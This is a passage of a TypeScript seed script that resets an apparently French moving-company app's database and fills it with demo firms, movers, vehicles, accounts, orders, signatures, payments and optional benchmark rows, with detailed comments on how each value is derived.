    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'stetienne',
    vers: 'stetienne',
    piv: 1,
    equipe: ['kevin'],
    km0: true,
    heure: '09:00',
  },
  {
    id: MOVING_DAY_ORDERS.pivSecond,
    flux: 2,
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'annecy',
    vers: 'annecy',
    piv: 4,
    equipe: ['sofiane'],
    km0: true,
    heure: '16:00',
  },
];

// ----- seeding ---------------------------------------------------------------------------------

export async function seedDemo(db: OrvaDb, options: SeedOptions = {}): Promise<SeedSummary> {
  // Taken once, so that every date below is counted from the same day even if the hashing runs
  // past midnight.
  const now = options.now ?? new Date();
  const today = isoDate(now);
  const password = options.password ?? DEMO_PASSWORD;
  // Hashing is asynchronous while the transaction below runs a synchronous function, so the hashes
  // must be ready beforehand. Each account has its own salt, so equal passwords still give
  // different hashes.
  const hashes = await Promise.all(Object.values(DEMO_ACCOUNTS).map(() => hashPassword(password)));
  // A fixed seed makes every run draw the same sequence. Dates still follow the current day.
  const rand = prng(20250614);
  const createdAt = `${addDays(today, -30)}T09:00`;

  // The reset and all the inserts share this transaction, so the old data is not given up for a
  // half-filled database when an insert fails.
  return db.transaction(() => {
    // Must come first: the moving-day and benchmark orders have fixed numbers and the accounts
    // fixed addresses, which would meet their own rows from an earlier run.
    db.reset();
    const ent = {
      martin: db.insertEntreprise('Déménagements Martin'),
      lefevre: db.insertEntreprise('Transports Lefèvre'),
      orvalis: db.insertEntreprise('Orvalis', true),
    };
    // The name must be exactly two words, first name then surname, since the address is built from
    // the first two pieces: "Kevin Moreau" gives kevin.moreau@ and the domain. Each call also
    // draws a phone number.
    const mover = (entreprise: Holder, nom: string, domain: string, actif = true) =>
      db.insertDemenageur({
        entrepriseId: ent[entreprise],
        nom,
        portable: portable(rand),
        email: `${slug(nom.split(' ')[0])}.${slug(nom.split(' ')[1])}@${domain}`,
        actif,
      });
    // The entries are evaluated in the order written, and each takes draws, so reordering them
    // changes the movers' numbers.
    const dem: Record<Mover, number> = {
      kevin: mover('martin', 'Kevin Moreau', 'demenagements-martin.fr'),
      sofiane: mover('martin', 'Sofiane Benali', 'demenagements-martin.fr'),
      thomas: mover('martin', 'Thomas Girard', 'demenagements-martin.fr'),
      mehdi: mover('lefevre', 'Mehdi Haddad', 'transports-lefevre.fr'),
      bruno: mover('lefevre', 'Bruno Lemoine', 'transports-lefevre.fr'),
      nicolas: mover('orvalis', 'Nicolas Roux', 'orvalis.fr'),
      yanis: mover('orvalis', 'Yanis Colin', 'orvalis.fr'),
    };
    // An inactive mover, whose number is not kept because no plan may put him on a crew. He still
    // uses up draws.
    mover('martin', 'Lucas Petit', 'demenagements-martin.fr', false);

    // Each company needs at least one vehicle, because build picks one by the plan's position
    // modulo the length of the list. One vehicle has an empty registration, so the app also meets
    // that case.
    const veh = {
      martin: [
        db.insertVehicule({
          entrepriseId: ent.martin,
          marque: 'Renault',
          modele: 'Master 20 m³',
          immatriculation: 'GH-482-KT',
        }),
        db.insertVehicule({
          entrepriseId: ent.martin,
          marque: 'Iveco',
          modele: 'Daily 30 m³',
          immatriculation: 'FR-219-PL',
        }),
        db.insertVehicule({
          entrepriseId: ent.martin,
          marque: 'Peugeot',
          modele: 'Boxer 12 m³',
          immatriculation: '',
        }),
      ],
      lefevre: [
        db.insertVehicule({
          entrepriseId: ent.lefevre,
          marque: 'Mercedes',
          modele: 'Sprinter 14 m³',
          immatriculation: 'DS-118-MA',
        }),
        db.insertVehicule({
          entrepriseId: ent.lefevre,
          marque: 'Renault',
          modele: 'Trafic',
          immatriculation: 'FK-905-LC',
        }),
      ],
      orvalis: [
        db.insertVehicule({
          entrepriseId: ent.orvalis,
          marque: 'Volvo',
          modele: 'FL 50 m³',
          immatriculation: 'GA-664-RX',
        }),
      ],
    };

    // The names follow the order of the keys in DEMO_ACCOUNTS.
    const [hAdmin, hGerant, hEquipier, hInterne, hMaintenance, hAncienne, hDocuments] = hashes;
    // Keeps the new accounts' ids for the rows that refer to them. The equipier and interne
    // accounts are each linked to a mover, kevin and nicolas, so the crews naming these two give
    // the accounts orders of their own.
    const partner = {
      admin: db.insertPartner({
        email: DEMO_ACCOUNTS.admin,
        passwordHash: hAdmin,
        groupe: 1,
        entrepriseId: ent.martin,
        nomCompetence: 'Déménagement',
        idCompetence: 1,
        piver: true,
      }),
      gerant: db.insertPartner({
        email: DEMO_ACCOUNTS.gerant,
        passwordHash: hGerant,
        groupe: 1,
        entrepriseId: ent.lefevre,
        nomCompetence: 'Transport et livraison',
        idCompetence: 2,
        piver: false,
      }),
      equipier: db.insertPartner({
        email: DEMO_ACCOUNTS.equipier,
        passwordHash: hEquipier,
        groupe: 2,
        entrepriseId: ent.martin,
        demenageurId: dem.kevin,
        nomCompetence: 'Déménageur',
        idCompetence: 3,
        piver: true,
      }),
      interne: db.insertPartner({
        email: DEMO_ACCOUNTS.interne,
        passwordHash: hInterne,
        groupe: 3,
        entrepriseId: ent.orvalis,
        demenageurId: dem.nicolas,
        nomCompetence: 'Chef d’équipe',
        idCompetence: 4,
        piver: true,
      }),
    };
    // An account flagged for maintenance; no order refers to it, so its id is not kept.
    db.insertPartner({
      email: DEMO_ACCOUNTS.maintenance,
      passwordHash: hMaintenance,
      groupe: 1,
      entrepriseId: ent.martin,
      nomCompetence: 'Déménagement',
      idCompetence: 1,
      maintenance: true,
    });
    // Sign-in refuses every installation below this version for this account.
    db.insertPartner({
      email: DEMO_ACCOUNTS.ancienneVersion,
      passwordHash: hAncienne,
      groupe: 1,
      entrepriseId: ent.martin,
      nomCompetence: 'Déménagement',
      idCompetence: 1,
      versionMinApp: '999999',
    });
    // Its documents ran out fifteen days before the seed, whatever day that is.
    db.insertPartner({
      email: DEMO_ACCOUNTS.documentsPerimes,
      passwordHash: hDocuments,
      groupe: 1,
      entrepriseId: ent.lefevre,
      nomCompetence: 'Transport et livraison',
      idCompetence: 2,
      documentsValidesJusquau: addDays(today, -15),
    });

    // The account recorded as having validated a company's orders. Orvalis has no account of group
    // 1 here, so its internal one takes that place.
    const admins: Record<Holder, number> = {
      martin: partner.admin,
      lefevre: partner.gerant,
      orvalis: partner.interne,
    };
    // Last numbers used in each stream. build raises them by small drawn steps, which keeps them
    // far below the moving-day numbers 27001 and 87001.
    let nextOrva = 24815;
    let nextPiv = 81230;
    let clientIndex = 0;
    const counts: Record<Stream, number> = { 1: 0, 2: 0 };

    // Turns a plan into a complete order without inserting it. It moves on the client counter, the
    // number counters and the generator, so it must be called once per plan and in a fixed order.
    const build = (flux: Stream, s: OrderPlan, index: number): NewCommande => {
      const from = LIEUX[s.de];
      const to = LIEUX[s.vers];
      const jour = addDays(today, s.jour);
      const formule = FORMULES[s.formule ?? 'standard'];
      // The counter runs on across the streams and wraps with the modulo: the forty-first plan
      // gets the first client again.
      const [prenom, nom] = CLIENTS[clientIndex++ % CLIENTS.length];
      const km = s.km0 ? 0 : roadKm(from, to, rand);
      const roundTo5 = (n: number) => Math.round(n / 5) * 5;
      // Stream 1 takes a base and a rate per kilometre, scaled by the formula, plus a drawn 0 to
      // 70, and rounds to the nearest 5. For 502 km in confort, (420 + 778.1) * 1.25 is 1497.625,
      // which gives 1500 when the draw adds nothing. Stream 2 ignores distance and draws from 90
      // to 280 in tens.
      const prix =
        flux === 1
          ? roundTo5((420 + km * 1.55) * formule.facteur + Math.floor(rand() * 8) * 10)
          : 90 + Math.floor(rand() * 20) * 10;
      const devis = flux === 2 ? 0 : (s.devis ?? 1);
      const closed = s.statut === 'cloturee';
      const held = s.statut !== 'ouverte';
      const heure = s.heure ?? ['08:00', '08:30', '09:00', '13:30'][Math.floor(rand() * 4)];
      const portableClient = s.sansPortable ? '' : portable(rand);
      // Steps of 1 to 9, or 1 to 7 in stream 2, leave gaps but never repeat a number, since a step
      // is at least 1.
      const id =
        flux === 1
          ? (nextOrva += 1 + Math.floor(rand() * 9))
          : (nextPiv += 1 + Math.floor(rand() * 7));
      const pick = <T>(list: readonly T[]) => list[Math.floor(rand() * list.length)];
      const dateLine = (days: number, hour: string) => `${addDays(today, days)}T${hour}`;
      // The price plus 20 %. Of this, 70 % is left to pay on a stream 1 order that is neither
      // closed nor paid by card link: a price of 1500 gives 1800, and 1260 to collect.
      const ttc = money(prix * 1.2);
      const autoThreshold = s.auto ? prix : null;
      // The properties are evaluated from top to bottom and many of them draw, so moving one
      // changes the data. The validation date lies five days before the seed or before the job,
      // whichever is earlier: a job at day 8 was validated at day -5, one at day -6 at day -11. A
      // vehicle is assigned to stream 1 orders that have both a holder and a crew.
      return {
        id,
        flux,
        tenderId: flux === 2 ? `AO-${today.slice(0, 4)}-${String(id).padStart(6, '0')}` : null,
        statut: s.statut,
        entrepriseId: s.holder ? ent[s.holder] : null,
        validePar: s.holder ? admins[s.holder] : null,
        valideLe: held ? dateLine(Math.min(s.jour, 0) - 5, '10:15') : null,
        prixHt: prix,
        prixValideHt: held ? prix : null,
        prixMaxValidationAuto: autoThreshold,
        km,
        dateDem: jour,
        heureDem: heure,
        dateChargement: s.deuxJours ? jour : null,
        dateLivraison: s.deuxJours ? addDays(jour, 1) : null,
        typePrestation: flux === 2 ? PIV_TYPES[s.piv ?? 0] : formule.type,
        sendDevis: devis,
        villeDepart: from.ville,
        villeArrivee: to.ville,
        departCp: from.cp,
        arriveeCp: to.cp,
        adresseDepart: `${from.rue}, ${from.cp} ${from.ville}`,
        adresseArrivee:
          flux === 2 && s.de === s.vers
            ? `${from.rue}, ${from.cp} ${from.ville}`
            : `${to.rue}, ${to.cp} ${to.ville}`,
        departInfo: flux === 2 ? '' : s.hostile ? HOSTILE.departInfo : pick(INFOS_LIEU),
        arriveeInfo: flux === 2 ? '' : s.hostile ? HOSTILE.arriveeInfo : pick(INFOS_LIEU),
        commentaireDepart: flux === 2 ? '' : pick(COMMENTAIRES_LIEU),
        commentaireArrivee: flux === 2 ? '' : pick(COMMENTAIRES_LIEU),
        client: {
          prenom,
          nom,
          adresse: from.rue,
          cpVille: `${from.cp} ${from.ville}`,
          portable: portableClient,
          telephone:
            s.sansPortable || rand() < 0.3
              ? `0${[1, 4, 5][index % 3]} ${portable(rand).slice(3)}`
              : '',
          email: `${slug(prenom)}.${slug(nom)}@exemple.fr`,
        },
        notice: flux === 2 ? '' : s.hostile ? HOSTILE.notice : pick(NOTICES),
        texteClient:
          flux === 2
            ? 'Merci de vérifier l’état de vos biens avant de signer. En cas de réserve, décrivez-la précisément sur la lettre de voiture.'
            : '',
        restantAPayer: closed || s.paiement === 1 ? 0 : flux === 1 ? money(ttc * 0.7) : 0,
        documentCle: newDocumentKey(),
        creeLe: createdAt,
        offreA: (s.offre ?? []).map((h) => ent[h]),
        contenu:
          devis === 1
            ? CONTENU.filter(() => rand() < 0.6)
                .slice(0, 6)
                .map((c) => ({
                  libelle: c.libelle,
                  quantite: c.min + Math.floor(rand() * (c.max - c.min + 1)),
                  quantite_plus: c.plus ?? '',
                }))
            : [],
        preparation:
          devis === 1
            ? [
                {
                  date: addDays(jour, -4),
                  commentaire: s.hostile
                    ? HOSTILE.preparation
                    : 'Livraison de <b>30 cartons</b> au domicile du client.',
                },
                ...(rand() < 0.5
                  ? [
                      {
                        date: addDays(jour, -1),
                        commentaire:
                          'Appel de confirmation du créneau.<br>Client <i>joignable après 18h</i>.',
                      },
                    ]
                  : []),
              ]
            : [],
        commentaires:
          flux === 1 && rand() < 0.7
            ? [
                {
                  date: dateLine(s.jour - 6, '10:12'),
                  texte: `Client rappelé : confirme le créneau de ${frenchHour(heure)}.`,
                },
                ...(rand() < 0.4
                  ? [
                      {
                        date: dateLine(s.jour - 2, '16:40'),
                        texte: 'Prévoir une personne de plus pour le portage.',
                      },
                    ]
                  : []),
              ]
            : [],
        options: devis === 0 && flux === 1 ? OPTIONS.filter(() => rand() < 0.45).slice(0, 4) : [],
        autorisations: s.parking
          ? [
              {
                documentCle: newDocumentKey(),
                lieu: `Devant le ${from.rue}, ${from.cp} ${from.ville}`,
                date: jour,
              },
              ...(from.ville !== to.ville || rand() < 0.5
                ? [
                    {
                      documentCle: newDocumentKey(),
                      lieu: `Devant le ${to.rue}, ${to.cp} ${to.ville}`,
                      date: s.deuxJours ? addDays(jour, 1) : jour,
                    },
                  ]
                : []),
            ]
          : [],
        equipe: (s.equipe ?? []).map((m) => ({
          demenageurId: dem[m.replace('?', '') as Mover],
          validation: !m.endsWith('?'),
        })),
        vehicules:
          s.holder && s.equipe?.length && flux === 1
            ? [veh[s.holder][index % veh[s.holder].length]]
            : [],
      };
    };

    // Adds the signatures and the payment that an order's past implies. It runs after the insert
    // because both rows refer to the order's id.
    const addSigned = (id: number, plan: OrderPlan, c: NewCommande) => {
      // A closed order has both parts signed even when its plan does not say so; otherwise signe
      // decides, and without it nothing is signed.
      const parts: ('client' | 'entreprise')[] =
        plan.statut === 'cloturee' || plan.signe === 'both'
          ? ['entreprise', 'client']
          : plan.signe === 'client'
            ? ['client']
            : [];
      // These rows are given no image name, as no signature file is written by the seed. The
      // working hours are filled for stream 2 alone, as in signatures sent by the app.
      for (const partie of parts) {
        db.insertSignature({
          commandeId: id,
          partie,
          ville: c.villeArrivee,
          date: `${c.dateDem}T17:30:00.000Z`,
          heureDebut: c.flux === 2 ? '8:00' : '',
          heureFin: c.flux === 2 ? '11:30' : '',
          recuMobilier: partie === 'client' ? '0' : '',
          observation: partie === 'client' ? '' : 'RAS',
          dommage: partie === 'entreprise' ? 'Aucun' : '',
          signePar: c.validePar ?? null,
          signeLe: `${c.dateDem}T17:30`,
        });
      }
      // The amount is worked out again from the price, because the order's own amount left to pay
      // is already 0 once it is closed or paid by card. A card payment counts as settled at once;
      // a cheque or cash does when the order is closed, and is then also marked as handed over.
      if (plan.paiement && c.flux === 1) {
        const ttc = money(c.prixHt * 1.2 * 0.7);
        db.insertPaiement({
          commandeId: id,
          mode: plan.paiement,
          montantTtc: ttc,
          emailEnvoi: plan.paiement === 1 ? (c.client?.email ?? '') : '',
          regle: plan.paiement === 1 || plan.statut === 'cloturee',
          remisExploitation: plan.statut === 'cloturee' && plan.paiement !== 1,
          enregistrePar: c.validePar ?? null,
          enregistreLe: `${c.dateDem}T17:45`,
        });
      }
    };

    for (const [flux, plans] of [
      [1, ORVA],
      [2, PIV],
    ] as const) {
      // The position restarts at 0 for each table, while clients, numbers and draws continue from
      // the table before.
      plans.forEach((plan, i) => {
        const c = build(flux, plan, i);
        // The id returned by the insert is what the bid, the signatures and the payment refer to.
        const id = db.insertCommande(c);
        if (plan.enchere)
          db.upsertEnchere(
            id,
            ent.martin,
            partner.admin,
            plan.enchere,
            `${addDays(today, -1)}T18:05`,
          );
        addSigned(id, plan, c);
        counts[flux]++;
      });
    }
    // Overrides the drawn number with the fixed one and rebuilds the tender reference to match, as
    // 87001 gives 087001 at its end. addSigned is left out, which keeps these orders unsigned and
    // unpaid.
    MOVING_DAY.forEach((plan, i) => {
      const c = build(plan.flux, plan, i);
      db.insertCommande({
        ...c,
        id: plan.id,
        tenderId:
          plan.flux === 2 ? `AO-${today.slice(0, 4)}-${String(plan.id).padStart(6, '0')}` : null,
      });
      counts[plan.flux]++;
    });

    // Ratings for some movers; the others have none, so the app also meets a mover without a
    // rating.
    for (const [m, notes] of [
      ['kevin', [4.5, 5, 4]],
      ['sofiane', [3.5, 4]],
      ['thomas', [5, 4.5, 4.5, 5]],
      ['mehdi', [4]],
    ] as const) {
      // Dated one week apart going back from the seed: the four ratings of thomas fall 7, 14, 21
      // and 28 days ago.
      notes.forEach((note, i) =>
        db.insertNote({ demenageurId: dem[m], note, date: addDays(today, -7 * (i + 1)) }),
      );
    }

    let bench = 0;
    if (options.bench) {
      // Apart from the document key, everything here follows from the index and not from the
      // generator, so turning the benchmark on leaves the demo orders as they are.
      for (let i = 0; i < BENCH_ORDER_COUNT; i++) {
        const from = LIEUX.lyon3;
        // Goes round all the places, so the departure town itself turns up among the destinations.
        const to = Object.values(LIEUX)[i % Object.keys(LIEUX).length];
        // Spreads the orders over the next sixty days, starting tomorrow.
        const jour = addDays(today, 1 + (i % 60));
        // The amount left to pay keeps the same ratio as in the demo orders, 1.2 * 0.7 = 0.84 of
        // the price: 500 gives 420, and each step of 25 adds 21.
        db.insertCommande({
          id: BENCH_FIRST_ID + i,
          flux: 1,
          statut: 'validee',
          entrepriseId: ent.martin,
          validePar: partner.admin,
          valideLe: `${addDays(today, -2)}T10:00`,
          prixHt: 500 + (i % 40) * 25,
          prixValideHt: 500 + (i % 40) * 25,
          km: 10 + (i % 500),
          dateDem: jour,
          heureDem: ['08:00', '09:00', '13:30'][i % 3],
          typePrestation: FORMULES[(['eco', 'standard', 'confort', 'luxe'] as const)[i % 4]].type,
          sendDevis: (i % 2) as 0 | 1,
          villeDepart: from.ville,
          villeArrivee: to.ville,
          departCp: from.cp,
          arriveeCp: to.cp,
          adresseDepart: `${from.rue}, ${from.cp} ${from.ville}`,
          adresseArrivee: `${to.rue}, ${to.cp} ${to.ville}`,
          client: {
            ...benchClient(i),
            adresse: from.rue,
            cpVille: `${from.cp} ${from.ville}`,
            portable: `06 ${String(10 + (i % 90))} 00 ${String(i % 100).padStart(2, '0')} 00`,
          },
          restantAPayer: 420 + (i % 40) * 21,
          documentCle: newDocumentKey(),
          creeLe: createdAt,
        });
        bench++;
      }
    }
    // Benchmark orders are reported apart, so the per-stream counts keep the same meaning with or
    // without them.
    return { orders: counts[1] + counts[2], ordersByStream: counts, benchOrders: bench };
  });
}

/**
 * Picks by index and leaves the client counter of seedDemo alone.
 */
function benchClient(i: number) {
  const [prenom, nom] = CLIENTS[i % CLIENTS.length];
  return { prenom, nom };
}

/** `tsx server/src/seed.ts`: resets the database of ORVA_DATA_DIR to the demo data. */
async function resetFromCommandLine(): Promise<void> {
  // An empty variable counts as unset because of the ||. The default is the data directory next to
  // the one holding this module, and the result is made absolute for the message below.
  const dataDir = resolve(process.env['ORVA_DATA_DIR'] || join(__dirname, '..', 'data'));
  const db = new OrvaDb(join(dataDir, 'orva.sqlite'));
  try {
    // An empty password variable also falls back to the default. The benchmark orders need the
    // exact value "1".
    const summary = await seedDemo(db, {
      password: process.env['ORVA_DEMO_PASSWORD'] || DEMO_PASSWORD,
      bench: process.env['ORVA_SEED_BENCH'] === '1',
    });
    console.log(
      `Données de démonstration rétablies dans ${dataDir} : ${summary.orders} commandes` +
        (summary.benchOrders ? ` + ${summary.benchOrders} commandes de banc d'essai.` : '.'),
    );
  } finally {
    // Runs after a failed seed as well, so the database is closed before the error reaches the
    // handler below.
    db.close();
  }
}

// Keeps an import from wiping a database: the reset starts only when this module is the program
// being run. The typeof test avoids an error where require does not exist.
if (typeof require !== 'undefined' && require.main === module) {
  resetFromCommandLine().catch((err: unknown) => {
    console.error(err instanceof Error ? err.message : err);
    // A non-zero exit code tells a calling script that the reset failed; the message alone would
    // not.
    process.exit(1);
  });
}
